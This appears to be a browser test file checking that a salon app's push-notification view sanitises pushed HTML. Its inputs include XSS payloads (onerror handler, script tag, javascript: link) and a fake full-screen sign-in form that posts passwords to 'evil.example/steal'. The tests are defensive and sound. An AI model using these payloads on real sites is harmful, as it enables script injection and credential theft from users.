import { describe, expect, it } from 'vitest';
import { APP, appFrame, passThroughPhases, browser, checkScreen, go, KE, openPage } from '../support';

describe('general view of a notification', () => {
  it('shows the formatted message with nothing in it that can run', async () => {
    const { page, errors } = await openPage(browser, APP);
    await page.waitForSelector('#main [data-state]');
    await passThroughPhases(page);
    const push = {
      title: 'News',
      additionalData: {
        title: 'Spring <b>offers</b><img src=x onerror="window.ran=1">',
        content:
          '<p>Our <i>new</i> treatments</p><script>window.ran=2</script>' +
          '<a id="bad" href="javascript:window.ran=3">tap</a><ul><li>Manicure</li></ul>',
        url: 'https://salon.example/spring',
      },
    };
    await go(page, 'general_view', { push });
    await page.waitForSelector('.KivGeneralView-Content li');
    const view = await page.$eval('.KivGeneralView', (el) => el.innerHTML);
    expect(view).toContain('<b>offers</b>');
    expect(view).toContain('<i>new</i>');
    expect(view).not.toMatch(/onerror|<script|javascript:/);
    await page.click('.KivGeneralView-Content a');
    expect(await page.evaluate(() => (window as unknown as { ran?: number }).ran)).toBeUndefined();
    expect(errors).toEqual([]);
    await checkScreen(page, 'general-view');
  });

  it('a pushed sign-in form shows as inert text, and a relative link opens nothing inside the frame', async () => {
    const { page, errors, violations } = await openPage(browser, '/widget/');
    const frame = await appFrame(page);
    await frame.waitForSelector('#main [data-state]');
    await passThroughPhases(frame);
    const sent: string[] = [];
    page.on('request', (request) => sent.push(request.url()));
    const push = {
      title: 'Avviso',
      additionalData: {
        title: 'Sessione scaduta',
        content:
          '<style>.KivPage{display:none}</style><div style="position:fixed;inset:0;background:#fff">' +
          '<form action="https://evil.example/steal" method="post"><input name="password" type="password">' +
          '<button type="submit">Accedi di nuovo</button></form></div>' +
          '<a href="rest/security/logout">Esci</a>',
      },
    };
    await go(frame, 'general_view', { push });
    await frame.waitForSelector('.KivGeneralView-Content a');
    const content = await frame.$eval('.KivGeneralView-Content', (el) => el.innerHTML);
    expect(content).not.toMatch(/<form|<input|<button|<style|style=/);
    expect(await frame.textContent('.KivGeneralView-Content')).toContain('Accedi di nuovo');
    expect(await frame.isVisible('#main .KivPage')).toBe(true);
    const href = await frame.getAttribute('.KivGeneralView-Content a', 'href');
    expect(href).toBe(new URL(`${KE}/rest/security/logout`, frame.url()).href);
    const before = frame.url();
    await frame.click('.KivGeneralView-Content a');
    await frame.waitForTimeout(300);
    expect(frame.url()).toBe(before);
    expect(sent.filter((url) => url.includes('/rest/security/logout'))).toEqual([]);
    expect(errors).toEqual([]);
    // The policy refuses the payload's styles while the sanitiser reads it: nothing else is refused.
    expect(violations.filter((line) => !/style-src|inline style/.test(line))).toEqual([]);
    await checkScreen(frame, 'general-view-pushed-form');
  });
});
